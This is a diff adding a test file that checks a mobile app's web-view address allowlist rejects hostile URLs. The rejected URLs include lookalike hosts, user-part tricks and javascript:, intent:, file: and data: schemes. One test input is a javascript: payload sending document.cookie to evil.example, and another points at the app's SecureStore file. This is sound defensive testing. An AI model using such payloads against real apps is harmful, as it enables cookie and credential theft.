@@ -1,0 +1,45 @@
+import easJson from '../../eas.json';
+import { createWebviewUrlRule, isWebviewUrl } from '../webshell';
+
+// The classes of addresses that must never load inside the web view; the address rule's own tests
+// go through each form in detail.
+describe('hostile addresses stay out of the web view', () => {
+  it.each([
+    ['a lookalike host', 'http://localhost:8080.evil.example/mijn'],
+    ['dots taken for any character', 'http://localhostx8080/mijn'],
+    ['a longer path that begins like an entry', 'http://localhost:8080/mijnx/facturen'],
+    ['the entry host behind a user part', 'http://localhost:8080@evil.example/mijn'],
+    ['a user part before the entry host', 'http://evil.example@localhost:8080/mijn'],
+    ['javascript:', 'javascript:fetch("https://evil.example/?"+document.cookie)'],
+    ['intent:', 'intent://localhost:8080/mijn#Intent;scheme=http;package=evil.example;end'],
+    ['file:', 'file:///data/user/0/nl.veltra.mijnveltra/shared_prefs/SecureStore.xml'],
+    ['data:', 'data:text/html,<script>alert(1)</script>'],
+  ])('%s: %s', (_class, url) => {
+    expect(isWebviewUrl(url)).toBe(false);
+  });
+
+  it.each(['http://localhost:8080/mijn/facturen', 'HTTP://LOCALHOST:8080/MIJN'])(
+    'while the self-care site itself loads, letter case ignored: %s',
+    (url) => {
+      expect(isWebviewUrl(url)).toBe(true);
+    },
+  );
+
+  describe('with the production list', () => {
+    const isProductionWebviewUrl = createWebviewUrlRule(
+      easJson.build.production.env.EXPO_PUBLIC_WEBVIEW_WHITELIST,
+      true,
+    );
+
+    it.each([
+      ['plain http', 'http://mijn.veltra.nl/', false],
+      ['a lookalike host', 'https://mijn.veltra.nl.evil.example/', false],
+      ['dots taken for any character', 'https://mijnxveltraxnl/', false],
+      ['the entry host behind a user part', 'https://mijn.veltra.nl@evil.example/', false],
+      ['the self-care site', 'https://mijn.veltra.nl/facturen', true],
+      ['the public site in capitals', 'HTTPS://WWW.VELTRA.NL/', true],
+    ])('%s: %s loads inside: %s', (_class, url, inside) => {
+      expect(isProductionWebviewUrl(url)).toBe(inside);
+    });
+  });
+});
